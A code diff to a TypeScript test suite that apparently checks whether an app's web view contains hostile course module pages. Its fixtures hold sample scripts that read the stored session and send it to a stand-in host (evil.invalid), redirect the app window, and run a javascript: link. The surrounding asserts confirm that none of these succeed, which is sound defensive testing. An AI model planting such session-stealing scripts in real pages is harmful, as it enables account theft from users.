@@ -145,8 +145,11 @@ function misbehaving(body: string): string {
 </body></html>`;
 }
 
-/** What a module page may try and must not get: each page, then what it must not have done. */
-const MISBEHAVIOURS: [string, string][] = [
+/**
+ * What a module page may try and must not get: the page, and the mark its own script leaves
+ * to show that it did run (so a page that never ran cannot pass).
+ */
+const MISBEHAVIOURS: [string, string, [string, string]][] = [
   [
     'reads the stored session and sends it to another site',
     `<script>
@@ -156,6 +159,7 @@ const MISBEHAVIOURS: [string, string][] = [
       document.body.setAttribute('data-stolen', stolen ? 'yes' : 'no');
       new Image().src = 'https://evil.invalid/steal?d=' + encodeURIComponent(stolen);
     </script>`,
+    ['data-stolen', 'no'],
   ],
   [
     "sends the app's window to another site",
@@ -165,15 +169,17 @@ const MISBEHAVIOURS: [string, string][] = [
         document.body.setAttribute('data-tried', 'yes');
       }, 100);
     </script>`,
+    ['data-tried', 'yes'],
   ],
   [
     'runs a javascript: link',
-    `<p><a id="script-link" href="javascript:document.body.setAttribute('data-link-ran', 'yes');new Image().src='https://evil.invalid/link'">Tap for a surprise</a></p>`,
+    `<p><a id="script-link" onclick="document.body.setAttribute('data-tapped', 'yes')" href="javascript:document.body.setAttribute('data-link-ran', 'yes');new Image().src='https://evil.invalid/link'">Tap for a surprise</a></p>`,
+    ['data-tapped', 'yes'],
   ],
 ];
 
 describe('a module page that misbehaves', () => {
-  for (const [what, body] of MISBEHAVIOURS) {
+  for (const [what, body, [mark, ran]] of MISBEHAVIOURS) {
     it(`${what}: it cannot`, { timeout: 90_000 }, async () => {
       const session = await sessionFor(flow.academy, 'student@pelvar.test', 'student1');
       const token = LoggedUser.fromString(session.loggedUser).token;
@@ -212,9 +218,11 @@ describe('a module page that misbehaves', () => {
       await waitForScreen(page, 'app-web-view');
       const still = await academyFrame(page, '/mod/page/view.php');
       const marks = (await still.evaluate(`({
+        ran: document.body.getAttribute(${JSON.stringify(mark)}),
         stolen: document.body.getAttribute('data-stolen'),
         linkRan: document.body.getAttribute('data-link-ran'),
-      })`)) as { stolen: string | null; linkRan: string | null };
+      })`)) as { ran: string | null; stolen: string | null; linkRan: string | null };
+      assert.equal(marks.ran, ran, "the page's own script did not run");
       assert.notEqual(marks.stolen, 'yes', 'the page read the session');
       assert.equal(marks.linkRan, null, 'the script link ran');
       assert.deepEqual(
